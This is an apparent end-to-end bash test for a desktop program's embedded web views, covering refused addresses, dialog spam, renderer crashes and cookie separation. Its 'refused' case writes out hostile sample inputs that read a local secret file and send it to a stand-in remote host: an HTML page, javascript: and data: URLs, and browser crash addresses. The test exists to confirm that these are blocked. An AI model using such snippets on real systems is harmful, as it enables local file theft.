#!/usr/bin/env bash
# The web views against hostile addresses and pages, end to end: the built program on the
# display that with_display.sh provides, its pages served and logged by request_log_server.mjs.
#   web_safety_e2e.sh CASE QUORVANE QUORVANE_DB INSTRUCTIONS_HOST
# CASE is one of:
#   refused   the banner is handed, between ads that the server logs, addresses that no view
#             may load and on which the engine would act itself (a script, the engine's crash
#             and hang addresses), a data: page, and local files that try to read a secret
#             file and send it away: every ad after them comes on time,
#             the program says which addresses it did not load, nothing reaches the remote
#             host and no request carries the secret; Alt+F4 ends the program
#   dialogs   an ad with onbeforeunload, clicked into, then an ad that calls alert() every
#             100 ms, while the chat view's page calls alert(), confirm() and prompt() every
#             100 ms: the ads after each come on time, the dialogs hold neither page up, and
#             Alt+F4 on the main window ends the program
#   crash     every page process of the program killed by its PID: the chat view asks for its
#             page again by itself and the banner rotates on time throughout; killed again at
#             once, the chat view does not ask a third time
#   storage   two runs: a cookie that a page in the chat view got in the first run is sent by
#             the chat view in the second, and none by the banner, on the same host; the chat
#             view's storage is in the program's data and cache folders
set -u

case_name=$1
quorvane=$2
quorvane_db=$3
instructions_host=$4

source "$(dirname "${BASH_SOURCE[0]}")/e2e_lib.sh"

instructions="$instructions_host $instructions_path"
serve_pages_folder

# Writes the description of a database whose ads are the "ADDRESS SECONDS" lines on standard
# input (the address may hold spaces; the seconds are the last word).
describe_ads() {
  node -e '
    const lines = require("fs").readFileSync(0, "utf8").split("\n").filter((l) => l !== "");
    const ads = lines.map((l) => {
      const at = l.lastIndexOf(" ");
      return { url: l.slice(0, at), seconds: Number(l.slice(at + 1)) };
    });
    process.stdout.write(JSON.stringify({
      agreement: "Agreement for the web views end-to-end test.", accepted: false, ads,
      rooms: [{ name: "Lobby", url: "http://rooms.quorvane.test/lobby.html" }] }));
  ' >"$work/description.json"
  create_database "$work/description.json"
}

# "MILLISECONDS PATH" of the requests for host $1, a request for the same path as the one
# before it left out (a page loaded again after its process ended, not an ad of the rotation).
timed_requests_of() {
  awk -v host="$1" '$2 == host && $3 != last { print $1, $3; last = $3 }' "$work/timed-requests"
}
# Waits until host $1 has had $2 requests as timed_requests_of counts them.
requests_of_at_least() { [ "$(timed_requests_of "$1" | wc -l)" -ge "$2" ]; }

# Expects the requests for host $1 to follow the schedule $2 within $3 ms.
expect_schedule() {
  local report verdict
  report=$(timed_requests_of "$1" | head -n "$(wc -l <<<"$2")" | schedule_report "$2" "$3" 1000)
  verdict=$?
  echo "requests for $1, from the first:"
  echo "$report"
  [ "$verdict" = 0 ] || fail "the pages of $1 were not requested on time"
}

# The page (renderer) processes: the web engine's processes that its zygote forked, so whose
# parent is a web engine process too (their command line is the zygote's).
page_processes() {
  local p engine
  engine=$(web_engine_processes)
  for p in $engine; do
    if grep -qxF "$(awk '/^PPid:/ { print $2 }' "/proc/$p/status" 2>/dev/null)" <<<"$engine"; then
      echo "$p"
    fi
  done
}
kill_page_processes() {
  local killed
  killed=$(page_processes)
  [ -n "$killed" ] || fail "no page process to kill"
  echo "killing page processes $(tr '\n' ' ' <<<"$killed")of: $(for p in $(web_engine_processes); do
    echo -n "$p (parent $(awk '/^PPid:/ { print $2 }' "/proc/$p/status" 2>/dev/null)) "; done)"
  # shellcheck disable=SC2086
  kill -KILL $killed
}

case "$case_name" in
  refused)
    secret="quorvane-secret-$RANDOM$RANDOM"
    echo "$secret" >"$work/secret.txt"
    secret_url="file://$work/secret.txt"
    remote="http://remote.quorvane.test"
    # A local page that tries to read the secret and to reach the network with it.
    cat >"$work/reader.html" <<HTML
<!doctype html><img src="$remote/image.png"><script>
fetch('$secret_url').then(r => r.text())
  .then(t => { location = '$remote/?read=' + encodeURIComponent(t); })
  .catch(() => { location = '$remote/?read=failed'; });
</script>
HTML
    # "refused|ADDRESS" is not loaded and said so; "loaded|ADDRESS" is loaded. The rule itself
    # is tested address by address in web_rules_test; here are the addresses on which the
    # engine would act itself (a script run in the page on show, its crash and hang
    # addresses), local pages that try to read and send the secret, and a page whose script
    # would reach the remote host, refused and shown as such.
    table="loaded|$secret_url
refused|javascript:fetch('$secret_url').then(r=>r.text()).then(t=>{location='$remote/?v='+t})
loaded|file://$work/reader.html
refused|data:text/html,<script>location='$remote/?v=data'</script>
refused|chrome://crash
refused|chrome://inducebrowsercrashforrealz
refused|chrome://gpucrash
refused|chrome://kill
refused|chrome://hang"
    # Between the addresses, ads that the server logs, each due 2 s after the one before.
    n=0
    expected="0 /marker-0.html"
    echo "http://ads.quorvane.test/marker-0.html 1" >"$work/ads"
    {
      while IFS='|' read -r kind address; do
        n=$((n + 1))
        echo "$address 1"
        echo "http://ads.quorvane.test/marker-$n.html 1"
        expected+=$'\n'"$((n * 2000)) /marker-$n.html"
      done <<<"$table"
    } >>"$work/ads"
    describe_ads <"$work/ads"
    start_request_server
    open_main_window
    wait_until 120 "the ads after the addresses did not all come" \
      requests_of_at_least ads.quorvane.test $((n + 1))
    close_main_window
    expect_schedule ads.quorvane.test "$expected" 500
    while IFS='|' read -r kind address; do
      said="not loaded in a web view: ${address:0:60}"
      if [ "$kind" = refused ]; then
        grep -qF -- "$said" "$work/program.log" || fail "not said to be refused: $address"
      elif grep -qF -- "$said" "$work/program.log"; then
        fail "refused, but a web page may have it: $address"
      fi
    done <<<"$table"
    if grep -q '^remote\.quorvane\.test ' "$work/requests"; then
      fail "the remote host was reached: $(grep '^remote' "$work/requests" | tr '\n' ';')"
    fi
    if grep -qF "$secret" "$work/requests" "$work/cookies"; then fail "a request carried the secret"; fi
    ;;

  dialogs)
    cat >"$pages/unload.html" <<'HTML'
<!doctype html><link rel="icon" href="data:,"><body style="margin:0;height:100vh">Click me<script>
addEventListener('beforeunload', (e) => { e.preventDefault(); e.returnValue = 'Stay!'; return 'Stay!'; });
fetch('http://signals.quorvane.test/unload-ready', { mode: 'no-cors' });
</script></body>
HTML
    cat >"$pages/alert.html" <<'HTML'
<!doctype html><link rel="icon" href="data:,"><body>Alerts<script>
let n = 0;
setInterval(() => {
  alert('Alert ' + n);
  fetch('http://signals.quorvane.test/after-alert-' + n++, { mode: 'no-cors' });
}, 100);
</script></body>
HTML
    # The chat view's first page, the instructions page, is served from the pages folder too.
    cat >"$pages/$(basename "${instructions#* }")" <<'HTML'
<!doctype html><link rel="icon" href="data:,"><body>Questions<script>
let n = 0;
setInterval(() => {
  alert('Alert ' + n);
  confirm('Sure?');
  prompt('Name?');
  fetch('http://signals.quorvane.test/after-chat-dialogs-' + n++, { mode: 'no-cors' });
}, 100);
</script></body>
HTML
    describe_ads <<'ADS'
http://ads.quorvane.test/first.html 2
http://ads.quorvane.test/unload.html 3
http://ads.quorvane.test/next.html 2
http://ads.quorvane.test/alert.html 600
ADS
    start_request_server
    open_main_window
    wait_until 60 "the beforeunload ad did not run its script" \
      grep -qxF "signals.quorvane.test /unload-ready" "$work/requests"
    # A click into it gives it the user's activation, which a beforeunload dialog needs.
    xdotool mousemove --window "$main" "$(centre 0 15255)" "$(centre 0 1215)" click 1
    wait_until 30 "the alert ad was not requested" requests_of_at_least ads.quorvane.test 4
    signals() { grep -c "^signals\.quorvane\.test /$1-" "$work/requests" || true; }
    alerts_ran() { [ "$(signals after-alert)" -ge 10 ] && [ "$(signals after-chat-dialogs)" -ge 10 ]; }
    wait_until 30 "the pages' scripts did not go on after their dialogs" alerts_ran
    close_main_window
    expect_schedule ads.quorvane.test "0 /first.html
2000 /unload.html
5000 /next.html
7000 /alert.html" 500
    ;;

  crash)
    describe_ads <<'ADS'
http://ads.quorvane.test/a.html 2
http://ads.quorvane.test/b.html 2
ADS
    start_request_server
    open_main_window
    wait_until 60 "the instructions page was not requested" \
      grep -qxF "$instructions" "$work/requests"
    wait_until 60 "no ad was requested" requests_of_at_least ads.quorvane.test 2
    sleep 1
    kill_page_processes
    asked_again() { [ "$(request_count "$instructions")" -ge 2 ]; }
    wait_until 20 "the chat view did not ask for its page again" asked_again
    kill_page_processes
    # Nothing to wait for but time: a third request would come within a second or two.
    sleep 4
    [ "$(request_count "$instructions")" = 2 ] ||
      fail "the chat view asked for its page $(request_count "$instructions") times"
    wait_until 60 "the banner did not go on" requests_of_at_least ads.quorvane.test 8
    close_main_window
    expect_schedule ads.quorvane.test "0 /a.html
2000 /b.html
4000 /a.html
6000 /b.html
8000 /a.html
10000 /b.html
12000 /a.html
14000 /b.html" 500
    ;;

  storage)
    # The ads on the chat page's host: a banner that shared the chat view's cookies would
    # send them there.
    describe_ads <<ADS
http://$instructions_host/ad-1.html 2
http://$instructions_host/ad-2.html 2
ADS
    ad_host=$instructions_host
    two_ads() { requests_of_at_least "$ad_host" 3; }
    QUORVANE_TEST_SET_COOKIE=kept=first-run start_request_server
    open_main_window
    wait_until 60 "the first run asked for no instructions page" grep -qxF "$instructions" "$work/requests"
    wait_until 60 "the first run showed fewer than two ads" two_ads
    close_main_window
    stop_request_server
    for folder in "$XDG_DATA_HOME/quorvane/web" "$XDG_CACHE_HOME/quorvane/web"; do
      [ -d "$folder" ] || fail "no folder $folder"
    done
    mv "$work/cookies" "$work/cookies-first-run"
    : >"$work/requests"
    : >"$work/timed-requests"

    start_request_server
    open_main_window
    wait_until 60 "the second run asked for no instructions page" grep -qxF "$instructions" "$work/requests"
    wait_until 60 "the second run showed fewer than two ads" two_ads
    close_main_window
    echo "cookies sent in the second run:"
    cat "$work/cookies"
    grep -qE "^$instructions .*kept=first-run" "$work/cookies" ||
      fail "the chat view did not send the cookie of the first run"
    if grep -vF "$instructions " "$work/cookies" | grep -qv ' -$'; then
      fail "the banner sent cookies: $(grep -vF "$instructions " "$work/cookies" | tr '\n' ';')"
    fi
    ;;
  *)
    fail "unknown case"
    ;;
esac

echo "PASS ($case_name)"
